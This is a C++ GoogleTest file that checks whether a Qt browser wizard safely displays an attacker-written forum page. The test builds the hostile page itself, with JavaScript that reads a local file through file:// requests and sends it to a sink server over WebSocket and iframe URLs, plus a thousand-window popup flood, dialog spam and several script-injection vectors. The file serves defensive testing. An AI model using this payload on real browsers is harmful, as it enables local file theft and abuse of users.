// A forum page written by an attacker, taught through the wizard: shown as a
// teaching copy, in the web-page view and live on the page of earlier topics,
// it reads no local file, sends nothing of it anywhere, opens no dialog and no
// flood of windows, and its topics are still taught by two clicks.
#include <gtest/gtest.h>

#include <QMessageBox>
#include <QSignalSpy>
#include <QWebEngineView>
#include <mutex>
#include <string>
#include <vector>

#include "addition_wizard_fixture.h"
#include "browser/browser_engine.h"
#include "common/message_box_answer.h"
#include "common/test_support.h"
#include "common/web_view_input.h"
#include "platform/paths.h"

namespace wiztest {
namespace {

constexpr const char* kSecret = "QmSecret4815162342";

class HostilePageTest : public AdditionWizardTest {
 protected:
  void SetUp() override {
    AdditionWizardTest::SetUp();
    // What the page is after lies beside the program's data.
    secret_ = qm::DataFolderPath() + "../secret-marker.txt";
    qmtest::WriteFileBytes(secret_, kSecret);
    sink_.server().set_keep_alive_max_count(1);
    sink_.server().Get(".*", [this](const httplib::Request& req, httplib::Response& res) {
      std::lock_guard<std::mutex> lock(mutex_);
      seen_.push_back(req.target);
      res.set_content("", "image/gif");
    });
    ASSERT_TRUE(sink_.Start());
    page_ = HostileHtml();
  }

  std::string Sink(const std::string& path) const { return sink_.Url(path); }

  // Every construct that ran a script in a copy shown from a file, each
  // trying to read the marker and send it away.
  std::string HostileHtml() const {
    const std::string file = "file://" + secret_;
    // A file's page reaches no remote address but through a socket.
    const std::string ws = "ws" + Sink("/leak").substr(4);
    // Every request it starts and every read it tries is counted in the
    // document until it has come back, so a test can wait for the last one.
    const std::string count =
        "function count(n){var e=document.documentElement;"
        "e.setAttribute('data-pending',(+e.getAttribute('data-pending')||0)+n);}";
    const std::string leak = "function send(k,d){count(1);try{var w=new WebSocket('" + ws +
                             "?'+k+'='+encodeURIComponent(d));w.onclose=function(){count(-1)};}"
                             "catch(e){count(-1)}"
                             "var f=document.createElement('iframe');count(1);"
                             "f.onload=function(){count(-1)};f.src='" +
                             Sink("/leak?") +
                             "'+k+'='+encodeURIComponent(d);document.body.appendChild(f);}"
                             "function leak(){var d='';try{var x=new XMLHttpRequest();x.open('GET','" +
                             file +
                             "',false);x.send();d=x.responseText;}catch(e){}document.title=d;send('x',d);"
                             "count(1);try{fetch('" +
                             file +
                             "').then(function(r){return r.text()}).then(function(t){send('f',t)})"
                             ".catch(function(){}).then(function(){count(-1)})}catch(e){count(-1)}}";
    const std::string flood =
        "function flood(){for(var i=0;i<1000;i++)window.open('" + Sink("/pop") + "'+i);}";
    const std::string ask = "function ask(){alert('a');confirm('c');prompt('p','d');}";
    // Any script of the page that runs first leaves its mark in the document.
    const std::string mark = "document.documentElement.setAttribute('data-ran','1');";
    return "<html><head><title>Test Forum</title>"
           "<meta http-equiv=\"refresh\" content=\"0;url=" +
           file + "\"><script>" + mark + count + leak + flood + ask +
           "</script></head>\n"
           "<body onload=\"ask();flood();new Image().src='" +
           Sink("/loaded") +
           "';leak()\" onbeforeunload=\"return 'stay'\">\n"
           "<table>\n"
           "<tr><td><a href=\"t1\" onclick=\"leak()\">Alpha topic</a></td><td>12</td><td>340</td></tr>\n"
           "<tr><td><a href=\"t2\" onclick=\"leak()\">Beta topic</a></td><td>3</td><td>1200</td></tr>\n"
           "<tr><td><a href=\"t3\" onclick=\"leak()\">Gamma topic</a></td><td>40</td><td>99</td></tr>\n"
           "</table>\n"
           "<img src=\"/nothing\" onerror=\"leak()\">\n"
           "<svg onload=\"leak()\"></svg>\n"
           "<iframe src=\"" +
           file +
           "\" onload=\"leak()\"></iframe>\n"
           "<iframe srcdoc=\"<img src=/nothing onerror=parent.leak()>\"></iframe>\n"
           "<a href=\"javascript:leak()\">Script link</a>\n"
           "<object data=\"/plugin.swf\"><embed src=\"/plugin.swf\"></object>\n"
           "<div id=\"flood\" style=\"height:150px\" onclick=\"flood();new Image().src='" +
           Sink("/clicked") +
           "'\">Flood</div>\n"
           "</body></html>\n";
  }

  bool Saw(const std::string& path) {
    std::lock_guard<std::mutex> lock(mutex_);
    for (const std::string& target : seen_)
      if (target.rfind(path, 0) == 0) return true;
    return false;
  }
  // The requests that carried the marker.
  std::vector<std::string> Leaks() {
    std::lock_guard<std::mutex> lock(mutex_);
    std::vector<std::string> leaks;
    for (const std::string& target : seen_)
      if (target.find(kSecret) != std::string::npos) leaks.push_back(target);
    return leaks;
  }
  // Asked after the load end, through the program's own script runner: the
  // answer comes after the page's load handlers have run.
  static std::string RanScripts(QWebEngineView* view) {
    return qmtest::RunScript(view->page(), "document.documentElement.hasAttribute('data-ran')")
        .toString()
        .toStdString();
  }
  static std::string Pending(QWebEngineView* view) {
    return qmtest::RunScript(view->page(), "document.documentElement.getAttribute('data-pending')")
        .toString()
        .toStdString();
  }
  bool Settled(QWebEngineView* view) const {
    return view->url() != QUrl(QString::fromStdString(ListURL())) || Pending(view) == "0";
  }
  bool ShowsConvertedFile(int page) {
    return qmtest::WaitFor([&] {
      qm::TWizardBrowserPage* p = form_->BrowserPage(page);
      return p && !p->Loading() && p->ShownDocumentMark() &&
             *p->ShownDocumentMark() == FileCRC32Text(form_->State().ConvertedTeachingFile);
    });
  }
  bool ClickRunUntil(int page, const std::string& text, const std::function<bool()>& done) {
    const auto run = OffsetsOf(page_, text);
    return qmtest::ClickElementUntil(
        form_->Browser(page), QStringLiteral("a[href=\"%1,%2\"]").arg(run.first).arg(run.second), done);
  }

  std::string secret_;
  qmtest::LocalHttpServer sink_;
  std::mutex mutex_;
  std::vector<std::string> seen_;
};

TEST_F(HostilePageTest, ItsCopiesRunNothingReadNothingAndStillTeachByTwoClicks) {
  qmtest::MessageBoxAnswerer dialogs(QMessageBox::Ok);
  Open();
  TypeAddress(ListURL());
  Next();
  ASSERT_EQ(Page(), 6);
  ASSERT_TRUE(ShowsConvertedFile(6));
  const QUrl converted = QUrl::fromLocalFile(QString::fromStdString(form_->State().ConvertedTeachingFile));

  // The teaching copy: two real clicks still teach the titles.
  ASSERT_TRUE(ClickRunUntil(6, "Alpha topic",
                            [&] { return form_->Label12->text() == "Now click the second topic..."; }));
  ASSERT_TRUE(ClickRunUntil(6, "Beta topic", [&] { return Page() == 7; }));
  EXPECT_EQ(form_->ListView2->topLevelItemCount(), 3);
  EXPECT_EQ(form_->Browser(6)->url(), converted);

  // The web-page view shows the same copy.
  QWebEngineView* view = Form7->WebBrowser1();
  ASSERT_NE(view, nullptr);
  QSignalSpy shown(view, &QWebEngineView::loadFinished);
  ClickWidget(form_->Label19);
  ASSERT_TRUE(shown.wait(10000));
  EXPECT_EQ(view->url(), converted);
  // Both copies are loaded, and the frames and load handlers of a page run
  // before its load ends. Without a script nothing can carry the file's text
  // anywhere, so a page that ran none has sent nothing and will send nothing.
  EXPECT_EQ(RanScripts(form_->Browser(6)), "false");
  EXPECT_EQ(RanScripts(view), "false");
  EXPECT_EQ(view->url(), converted);
  Form7->hide();

  EXPECT_EQ(Leaks(), std::vector<std::string>());
  EXPECT_NE(form_->Browser(6)->title().toStdString(), kSecret);
  EXPECT_NE(view->title().toStdString(), kSecret);
  EXPECT_EQ(dialogs.count, 0) << dialogs.text.toStdString();
}

// The page of earlier topics shows the page live, with its scripts.
TEST_F(HostilePageTest, LiveItAsksNothingAndGetsNoFloodOfWindows) {
  qmtest::MessageBoxAnswerer dialogs(QMessageBox::Ok);
  Open();
  form_->Edit1->setText(QString::fromStdString(ListURL()));
  form_->Browser(4);
  form_->Browser(5);
  const int pages = qm::BrowserPageCount();
  TWizardStep step;
  step.Page = 4;
  form_->State().WizardStepHistory = {step};
  form_->ShowWizardPage();
  // It has asked, opened its thousand windows and tried to read the file:
  // about a second on a quiet machine, more than 20 s on a machine busy with
  // other work.
  ASSERT_TRUE(qmtest::WaitFor([&] { return Saw("/loaded"); }, 90000));
  // Its load handlers have run; every read they tried has ended and every
  // request they sent has come back.
  ASSERT_TRUE(qmtest::WaitFor([&] { return Pending(form_->Browser(4)) == "0"; }, 90000))
      << ::testing::PrintToString(seen_);
  // A click on the page lets it open one window, which the wizard takes for
  // a link followed to the next page.
  bool clicked = false;
  for (int attempt = 0; attempt < 5 && !clicked && Page() == 4; ++attempt) {
    ASSERT_TRUE(qmtest::ClickElement(form_->Browser(4), "#flood"));
    clicked = qmtest::WaitFor([&] { return Saw("/clicked"); }, 3000);
  }
  // The window it opened may have moved the wizard on before the page's
  // own request came.
  EXPECT_TRUE(clicked || qmtest::WaitFor([&] { return Saw("/clicked"); }))
      << Page() << ::testing::PrintToString(seen_);
  // The live page is gone once the wizard has moved on; while it stays,
  // what it sent may still be on its way until every request has come back.
  EXPECT_TRUE(qmtest::WaitFor([&] { return Settled(form_->Browser(4)); }, 90000))
      << Pending(form_->Browser(4)) << ::testing::PrintToString(seen_);
  // At most the one page that stands for a window a link opens.
  EXPECT_LE(qm::BrowserPageCount(), pages + 1);
  EXPECT_EQ(Leaks(), std::vector<std::string>());
  EXPECT_EQ(dialogs.count, 0) << dialogs.text.toStdString();
}

}  // namespace
}  // namespace wiztest
